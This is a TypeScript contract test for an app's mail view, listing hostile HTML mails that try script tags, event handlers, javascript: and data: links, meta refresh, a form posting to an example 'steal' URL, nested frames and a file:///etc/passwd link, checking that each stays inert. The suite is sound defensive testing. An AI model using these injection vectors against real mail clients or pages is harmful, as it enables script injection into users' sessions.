/**
 * What every mail view must do with a received mail, as cases over a probe that mounts the view
 * with a mail and presses its elements as a user would. The hostile mails try every way a page
 * has to run code or move: each would post "ruzevire_decrypt" or mark the page if it could.
 */
import { expectEqual, expectTrue, type ContractCase } from '../contract';

export interface MailViewProbe {
  /** Mounts a fresh view with this HTML; resolves once the page has loaded. */
  show(html: string): Promise<void>;
  /** A user's press on the element with this id in the shown page. */
  press(id: string): Promise<void>;
  /** Gives delayed behaviour of the page (timers, refreshes, image errors) time to happen. */
  settle(): Promise<void>;
  /** What reached the view's `onMessage`, in order. */
  posted(): Promise<string[]>;
  /** Links opened outside the view, in order. */
  opened(): Promise<string[]>;
  /** The page still shows the mail given to `show` (it has not navigated) and carries no mark set by its scripts. */
  untouched(): Promise<boolean>;
}

const BUTTON = '<button id="decryptButton">Decrypt with RuzeVire</button>';
// What a mail's own code would do if it ran: post the decrypt text and mark the page.
const RUN = "document.body.setAttribute('data-ran','1');parent.postMessage('ruzevire_decrypt','*')";

/** Mails whose code must stay inert; each has an element with the id "bait" to press. */
export const HOSTILE_MAILS: readonly (readonly [string, string])[] = [
  [
    'script element',
    `<html><head><script>${RUN}</script></head><body>${BUTTON}<p id="bait">Hi</p></body></html>`,
  ],
  [
    'script after the button',
    `${BUTTON}<script>document.getElementById('decryptButton').click();${RUN}</script><p id="bait">x</p>`,
  ],
  ['onerror of an image', `${BUTTON}<img id="bait" src="data:image/png;base64,AAAA" onerror="${RUN}">`],
  [
    'onclick of the decrypt button itself',
    `<button id="decryptButton" onclick="${RUN}">Decrypt</button><b id="bait">b</b>`,
  ],
  ['onload of the body', `<body onload="${RUN}">${BUTTON}<i id="bait">i</i></body>`],
  ['javascript: link', `${BUTTON}<a id="bait" href="javascript:${RUN}">open</a>`],
  ['data: link', `${BUTTON}<a id="bait" href="data:text/html,<script>${RUN}</script>">open</a>`],
  [
    'meta refresh',
    `<head><meta http-equiv="refresh" content="0;url=javascript:${RUN}"></head>${BUTTON}<p id="bait">p</p>`,
  ],
  [
    'meta refresh elsewhere',
    `<meta http-equiv="Refresh" content="0; url=https://example.com/">${BUTTON}<p id="bait">p</p>`,
  ],
  [
    'form posting away',
    `<form id="f" action="https://example.com/steal" method="post"><input name="a" value="b"><button id="bait" type="submit">Send</button></form>${BUTTON}`,
  ],
  [
    'nested frame',
    `${BUTTON}<iframe id="bait" srcdoc="<script>${RUN.replace(/'/g, '&#39;')};top.postMessage('ruzevire_decrypt','*')</script>"></iframe>`,
  ],
  ['svg with script', `${BUTTON}<svg id="bait" onload="${RUN}"><script>${RUN}</script></svg>`],
  [
    'object with data: page',
    `${BUTTON}<object id="bait" data="data:text/html,<script>${RUN}</script>"></object>`,
  ],
];

export const mailViewContract: ContractCase<MailViewProbe>[] = [
  {
    name: 'a press on the decrypt button posts "ruzevire_decrypt" once per press',
    async run(view) {
      await view.show(`<html><head></head><body><p>Dear reader,</p>${BUTTON}</body></html>`);
      expectEqual(await view.posted(), [], 'nothing is posted before a press');
      await view.press('decryptButton');
      await view.press('decryptButton');
      expectEqual(await view.posted(), ['ruzevire_decrypt', 'ruzevire_decrypt'], 'posted');
      expectTrue(await view.untouched(), 'the page stays the mail');
    },
  },
  {
    name: 'presses elsewhere, and mails without the button, post nothing',
    async run(view) {
      await view.show(`<p id="other">Hello</p><button id="decryptbutton">Not it</button>`);
      await view.press('other');
      await view.press('decryptbutton');
      await view.settle();
      expectEqual(await view.posted(), [], 'posted');
    },
  },
  ...HOSTILE_MAILS.map(([what, html]): ContractCase<MailViewProbe> => ({
    name: `a mail's own code stays inert: ${what}`,
    async run(view) {
      await view.show(html);
      await view.press('bait');
      await view.settle();
      expectEqual(await view.posted(), [], 'posted');
      expectTrue(await view.untouched(), 'the page is unchanged and still the mail');
      expectEqual(await view.opened(), [], 'opened outside');
      await view.press('decryptButton');
      expectEqual(await view.posted(), ['ruzevire_decrypt'], 'the button itself still works');
    },
  })),
  {
    name: 'a pressed web or mail link opens outside the view; the page stays',
    async run(view) {
      await view.show(
        '<a id="web" href="https://example.com/a?b=1">web</a> <a id="mail" href="mailto:ann@example.com">mail</a>' +
          ' <a id="local" href="file:///etc/passwd">file</a>',
      );
      await view.press('web');
      await view.press('mail');
      await view.press('local');
      await view.settle();
      expectEqual(await view.opened(), ['https://example.com/a?b=1', 'mailto:ann@example.com'], 'opened');
      expectTrue(await view.untouched(), 'the page stays the mail');
      expectEqual(await view.posted(), [], 'posted');
    },
  },
];
